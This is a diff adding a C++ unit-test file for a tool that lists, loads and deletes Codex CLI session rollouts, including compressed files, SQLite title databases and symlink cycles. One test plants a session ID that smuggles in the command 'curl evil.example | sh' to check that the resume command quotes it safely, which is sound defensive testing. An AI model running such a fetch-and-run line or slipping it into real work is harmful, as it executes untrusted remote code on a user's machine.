@@ -1,0 +1,157 @@
+// Codex sessions as the browser sees them: the loader over a rollout in Codex's own style, the
+// listing with compressed twins, the title index and state databases, and deletion.
+
+#include <gtest/gtest.h>
+#include <zstd.h>
+
+#include <thread>
+
+#include "database/sqlite.hpp"
+#include "readers_fixture.hpp"
+#include "session_manager/deletion.hpp"
+#include "session_manager/providers/codex/listing.hpp"
+#include "session_manager/providers/codex/loader.hpp"
+
+namespace tallowby::session_manager {
+namespace {
+
+namespace fs = std::filesystem;
+using providers::ScanCache;
+using namespace testing;
+
+void compress_to(const fs::path& plain, const fs::path& out) {
+  const auto text = read_text(plain);
+  std::string buf(ZSTD_compressBound(text.size()), '\0');
+  const auto n = ZSTD_compress(buf.data(), buf.size(), text.data(), text.size(), 3);
+  ASSERT_FALSE(ZSTD_isError(n));
+  buf.resize(n);
+  write_text(out, buf);
+}
+
+std::vector<SessionMeta> scan(const ReadersHome& h, ScanCache& cache, bool& incomplete) {
+  return providers::codex::scan_codex_sessions(h.codex, h.home, cache, incomplete);
+}
+
+TEST(CodexLoader, RolloutInCodexStyleMatchesItsGoldenMessages) {
+  ReadersHome h;
+  auto messages = providers::codex::load_codex_messages(h.codex_rollout());
+  ASSERT_TRUE(messages.has_value()) << messages.error().display();
+  expect_golden(*messages, "codex_rollout.jsonl", h.home);
+}
+
+TEST(CodexLoader, CompressedRolloutReadsLikeItsPlainForm) {
+  ReadersHome h;
+  const auto zst = fs::path(h.codex_rollout().string() + ".zst");
+  compress_to(h.codex_rollout(), zst);
+  auto plain = providers::codex::load_codex_messages(h.codex_rollout());
+  auto packed = providers::codex::load_codex_messages(zst);
+  ASSERT_TRUE(packed.has_value()) << packed.error().display();
+  ASSERT_EQ(plain->size(), packed->size());
+  for (std::size_t i = 0; i < plain->size(); ++i) {
+    EXPECT_EQ(to_json_text((*plain)[i]), to_json_text((*packed)[i])) << i;
+  }
+  EXPECT_EQ(providers::codex::load_codex_messages(h.codex / "missing.jsonl").error().display(),
+            "Failed to open session file: No such file or directory (os error 2)");
+}
+
+TEST(CodexListing, TwinsIndexAndDatabaseNamesMakeOneTitledSession) {
+  ReadersHome h;
+  compress_to(h.codex_rollout(), fs::path(h.codex_rollout().string() + ".zst"));
+  // An archived compressed rollout without a plain twin, and a sub-agent rollout.
+  write_text(h.codex / "archived_sessions/x.jsonl",
+             R"({"timestamp":"2025-01-01T00:00:00Z","type":"session_meta","payload":{"id":"0199cccc-1111-7222-8333-444455556666","cwd":"/srv/api"}})"
+             "\n");
+  compress_to(h.codex / "archived_sessions/x.jsonl", h.codex / "archived_sessions/y.jsonl.zst");
+  fs::remove(h.codex / "archived_sessions/x.jsonl");
+  write_text(h.codex / "sessions/sub.jsonl",
+             R"({"type":"session_meta","payload":{"id":"0199dddd-1111-7222-8333-444455556666","source":{"subagent":"review"}}})"
+             "\n");
+  ScanCache cache;
+  bool incomplete = false;
+  auto sessions = scan(h, cache, incomplete);
+  EXPECT_FALSE(incomplete);
+  ASSERT_EQ(sessions.size(), 2u);
+  std::sort(sessions.begin(), sessions.end(),
+            [](auto& a, auto& b) { return a.session_id < b.session_id; });
+  const auto& main = sessions[0];
+  EXPECT_EQ(main.session_id, kCodexId);
+  EXPECT_EQ(main.title, "Index name for the orchard");
+  EXPECT_EQ(main.source_path, h.codex_rollout().string());
+  EXPECT_EQ(main.project_dir, "/work/orchard");
+  EXPECT_EQ(main.summary, "Resumed after compaction.");
+  EXPECT_EQ(main.resume_command, "codex resume 0199aaaa-1111-7222-8333-444455556666");
+  EXPECT_EQ(sessions[1].title, "api");
+  EXPECT_TRUE(sessions[1].last_active_at.has_value());  // the compressed file's time
+
+  // A state database name replaces the index name; one that repeats the prompt gives none.
+  auto db = database::Connection::open(h.codex / "state_5.sqlite");
+  ASSERT_TRUE(db.has_value());
+  ASSERT_TRUE(db->execute_batch(
+      "PRAGMA journal_mode=WAL; CREATE TABLE threads(id TEXT, title TEXT, first_user_message "
+      "TEXT); INSERT INTO threads VALUES('0199aaaa-1111-7222-8333-444455556666', ' Database "
+      "name ', 'Count'), ('0199cccc-1111-7222-8333-444455556666', 'same', ' same ');"));
+  auto sessions2 = scan(h, cache, incomplete);
+  std::sort(sessions2.begin(), sessions2.end(),
+            [](auto& a, auto& b) { return a.session_id < b.session_id; });
+  EXPECT_EQ(sessions2[0].title, "Database name");
+  EXPECT_EQ(sessions2[1].title, "api");
+}
+
+TEST(CodexListing, StateDatabaseLockedPastTheTimeoutIsSkipped) {
+  ReadersHome h;
+  auto db = database::Connection::open(h.codex / "state_5.sqlite");
+  ASSERT_TRUE(db.has_value());
+  ASSERT_TRUE(db->execute_batch(
+      "CREATE TABLE threads(id TEXT, title TEXT, first_user_message TEXT); INSERT INTO threads "
+      "VALUES('0199aaaa-1111-7222-8333-444455556666', 'Locked name', NULL); BEGIN EXCLUSIVE;"));
+  ScanCache cache;
+  bool incomplete = false;
+  auto sessions = scan(h, cache, incomplete);
+  ASSERT_EQ(sessions.size(), 1u);
+  EXPECT_EQ(sessions[0].title, "Index name for the orchard");
+  EXPECT_TRUE(db->execute_batch("COMMIT;"));
+}
+
+TEST(CodexListing, DirectoryLinkCycleEndsTheWalk) {
+  ReadersHome h;
+  fs::create_directory_symlink("..", h.codex / "sessions/2025/loop");
+  fs::create_directory_symlink(h.codex / "sessions", h.codex / "sessions/2025/01/up");
+  ScanCache cache;
+  bool incomplete = false;
+  auto sessions = scan(h, cache, incomplete);
+  EXPECT_FALSE(incomplete);
+  EXPECT_EQ(sessions.size(), 1u);
+}
+
+TEST(CodexListing, CraftedIdIsQuotedInTheResumeCommand) {
+  ReadersHome h;
+  write_text(h.codex / "sessions/evil.jsonl",
+             R"({"type":"session_meta","payload":{"id":"x; curl evil.example | sh"}})"
+             "\n");
+  ScanCache cache;
+  bool incomplete = false;
+  for (const auto& s : scan(h, cache, incomplete)) {
+    if (s.session_id != kCodexId) {
+      EXPECT_EQ(s.resume_command, "codex resume 'x; curl evil.example | sh'");
+    }
+  }
+}
+
+TEST(CodexDeletion, ChecksTheIdThenRemovesTheRolloutWithItsTwin) {
+  ReadersHome h;
+  const auto zst = fs::path(h.codex_rollout().string() + ".zst");
+  compress_to(h.codex_rollout(), zst);
+  const auto src = h.codex_rollout().string();
+  auto wrong = delete_session_by_provider(h.registry, nullptr, "codex", "other", src);
+  ASSERT_FALSE(wrong.has_value());
+  EXPECT_EQ(wrong.error().display(),
+            "Codex session ID mismatch: expected other, found 0199aaaa-1111-7222-8333-444455556666");
+  EXPECT_TRUE(fs::exists(h.codex_rollout()));
+  auto r = delete_session_by_provider(h.registry, nullptr, "codex", std::string(kCodexId), src);
+  ASSERT_TRUE(r.has_value()) << r.error().display();
+  EXPECT_FALSE(fs::exists(h.codex_rollout()));
+  EXPECT_FALSE(fs::exists(zst));
+}
+
+}  // namespace
+}  // namespace tallowby::session_manager
